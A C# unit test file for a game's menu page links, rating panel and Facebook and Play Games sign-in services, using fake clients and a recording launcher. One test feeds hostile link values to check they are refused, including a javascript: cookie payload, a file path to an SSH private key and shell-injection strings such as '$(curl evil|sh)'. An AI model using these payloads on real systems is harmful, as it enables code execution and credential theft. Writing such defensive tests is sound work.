/*
 * Checks the menu's page links, the rating panel and the two sign-in services without starting a
 * process. A recording launcher goes into the static MenuLinks.Launcher, and fake clients are
 * passed to FacebookServices or GPServices once the fixture's own instance has been destroyed and
 * a frame stepped. The tests then call the menu's handlers or the service and read the recorded
 * calls, the log and the time scale. The fakes answer inside the call, so their results can be
 * checked without waiting.
 */
using Siegeward.Engine.Services;
using Siegeward.Engine.Storage;
using Siegeward.Game.Services;
using Siegeward.Game.Ui.Menus;
using static Siegeward.Game.Tests.MenuTestKit;

namespace Siegeward.Game.Tests;

public class LinksAndSignInTests
{
    private sealed class RecordingLauncher : IProcessLauncher
    {
        public List<string[]> Starts { get; } = [];

        /// <summary>
        /// Keeps the file name first and the arguments after it in one array, so the tests can read
        /// the link as the last entry.
        /// </summary>
        public void Start(string fileName, IReadOnlyList<string> arguments) => Starts.Add([fileName, .. arguments]);
    }

    private sealed class FakeFacebook : IFacebookSignInClient
    {
        public bool IsInitialized { get; set; }

        public bool IsLoggedIn { get; set; }

        public FacebookAccessToken? CurrentAccessToken { get; set; }

        public Action<bool>? HideCallback { get; private set; }

        public List<string> AskedPermissions { get; } = [];

        public void Init(Action onInit, Action<bool> onHideGame)
        {
            // Kept so that a test can itself report the game as hidden or shown again. Init leaves
            // IsInitialized as it was.
            HideCallback = onHideGame;
            onInit();
        }

        public void ActivateApp()
        {
        }

        public void LogInWithReadPermissions(IReadOnlyList<string> permissions, Action onResult)
        {
            // The token carries a fixed permission list of its own, so what the service really
            // asked for has to be read from AskedPermissions.
            AskedPermissions.AddRange(permissions);
            IsLoggedIn = true;
            CurrentAccessToken = new FacebookAccessToken("user-1", ["public_profile", "email"]);
            onResult();
        }

        public void LogOut() => IsLoggedIn = false;
    }

    private sealed class FakePlayGames : IPlayGamesSignInClient
    {
        public bool IsAuthenticated { get; set; }

        /// <summary>
        /// Starts as true so that the test can see the service switch it off.
        /// </summary>
        public bool DebugLogEnabled { get; set; } = true;

        public List<string> Calls { get; } = [];

        public void Initialize(PlayGamesClientConfiguration configuration) => Calls.Add("init");

        public void Activate() => Calls.Add("activate");

        public void SignOut()
        {
            Calls.Add("sign out");
            IsAuthenticated = false;
        }

        public void Authenticate(Action<SignInStatus> onResult)
        {
            Calls.Add("sign in");
            IsAuthenticated = true;
            onResult(SignInStatus.Success);
        }
    }

    [Fact]
    public void The_page_buttons_open_https_pages_through_the_launcher()
    {
        using var f = new GameFixture();
        var launcher = new RecordingLauncher();
        MenuLinks.Launcher = launcher;
        var settings = Menus.SettingsUI!;
        settings.OpenFacebook();
        settings.OpenInstagram();
        Assert.Equal([MenuLinks.DefaultFacebookLink, MenuLinks.DefaultInstagramLink], launcher.Starts.Select(s => s[^1]));
    }

    [Theory]
    [InlineData("javascript:alert(document.cookie)")]
    [InlineData("file:///home/player/.ssh/id_rsa")]
    [InlineData("https://example.com/$(curl evil|sh)")]
    [InlineData("https://example.com/;xdg-open file:///")]
    public void A_page_link_setting_with_a_hostile_payload_is_refused_and_never_reaches_a_process(string link)
    {
        var store = SettingsStore.InMemory();
        // The link has to be in the store before the fixture is built on it. Two of the cases use
        // a scheme other than https and two are https links carrying shell syntax, so a check of
        // the scheme alone would not pass.
        store.SetString(MenuLinks.FacebookLinkKey, link);
        using var f = new GameFixture(store);
        var launcher = new RecordingLauncher();
        MenuLinks.Launcher = launcher;
        Menus.SettingsUI!.OpenFacebook();
        Assert.Empty(launcher.Starts);
        Assert.Contains(f.Log.Warnings, w => w.StartsWith("Link not opened", StringComparison.Ordinal));
    }

    [Fact]
    public void Rating_on_a_desktop_without_a_store_says_so_and_opens_nothing_but_a_configured_store_page_opens()
    {
        var store = SettingsStore.InMemory();
        // The first game is disposed before a second one starts on the same store, which by then
        // holds a store page.
        using (var f = new GameFixture(store))
        {
            var launcher = new RecordingLauncher();
            MenuLinks.Launcher = launcher;
            var rate = (RateGameUI)((MapUI)Menus.MapUI!).RateUI!;
            rate.Show();
            f.Host.Step(20);
            rate.Rate();
            Assert.Empty(launcher.Starts);
            Assert.Contains(ExternalLinks.NoStoreMessage, f.Log.Messages);
            Assert.Equal(1f, f.Host.World.Time.TimeScale);
        }

        store.SetString(MenuLinks.StorePageUrlKey, "https://store.example.com/siegeward");
        using var again = new GameFixture(store);
        var l2 = new RecordingLauncher();
        MenuLinks.Launcher = l2;
        ((RateGameUI)((MapUI)Menus.MapUI!).RateUI!).Rate();
        Assert.Equal("https://store.example.com/siegeward", Assert.Single(l2.Starts)[^1]);
    }

    [Fact]
    public void The_desktop_sign_ins_say_plainly_that_they_are_not_available()
    {
        using var f = new GameFixture();
        f.Host.Step(2);
        // The desktop clients answer straight away, so the log can be read with no further step:
        // Facebook ends as a cancelled login, Play Games with the status NotAvailable.
        Menus.SettingsUI!.FacebookLogIn();
        Menus.SettingsUI.GoogleLogIn();
        var messages = f.Log.Messages.ToList();
        Assert.Contains(UnavailableFacebookClient.NotAvailableMessage, messages);
        Assert.Contains("User cancelled login", messages);
        Assert.Contains(UnavailablePlayGamesClient.NotAvailableMessage, messages);
        Assert.Contains("GP Services authenticated is NotAvailable", messages);
        Assert.Contains("FB login status False", messages);
        Assert.Contains("GP login status False", messages);
    }

    [Fact]
    public void Facebook_asks_for_exactly_two_permissions_logs_the_user_and_freezes_the_game_while_its_screens_cover_it()
    {
        using var f = new GameFixture();
        // A client that is not initialised sends the service through Init, which hands over the
        // hide callback used below.
        var client = new FakeFacebook { IsInitialized = false };
        FacebookServices.Instance!.World.Destroy(FacebookServices.Instance.SceneObject);
        f.Host.Step();
        var fb = FacebookServices.Create(f.Host.World, client);
        fb.LogIn();
        Assert.Equal(["public_profile", "email"], client.AskedPermissions);
        Assert.Contains("user-1", f.Log.Messages);

        // Starting from 0.5 shows what the callback sets: false gives 0, and true gives 1 rather
        // than the earlier 0.5.
        f.Host.World.Time.TimeScale = 0.5f;
        client.HideCallback!(false);
        Assert.Equal(0f, f.Host.World.Time.TimeScale);
        client.HideCallback(true);
        Assert.Equal(1f, f.Host.World.Time.TimeScale);

        fb.LogOut();
        // The first call clears the login in the fake, so the second finds nobody logged in and
        // warns.
        fb.LogOut();
        Assert.Contains("Not logged into Facebook, so you cannot log out", f.Log.Warnings);
    }

    [Fact]
    public void Play_games_signs_in_at_start_and_a_press_while_signed_in_signs_out_and_in_again()
    {
        using var f = new GameFixture();
        GPServices.Instance!.World.Destroy(GPServices.Instance.SceneObject);
        f.Host.Step();
        var client = new FakePlayGames();
        GPServices.Create(f.Host.World, client);
        f.Host.Step();
        Assert.Equal(["init", "activate", "sign in"], client.Calls);
        Assert.False(client.DebugLogEnabled);

        // The fake is authenticated by now, so the press has to sign out before it signs in, and
        // the order of the recorded calls shows it.
        Menus.SettingsUI!.GoogleLogIn();
        Assert.Equal(["init", "activate", "sign in", "sign out", "sign in"], client.Calls);
        Assert.Contains("GP Services authenticated is Success", f.Log.Messages);
    }
}
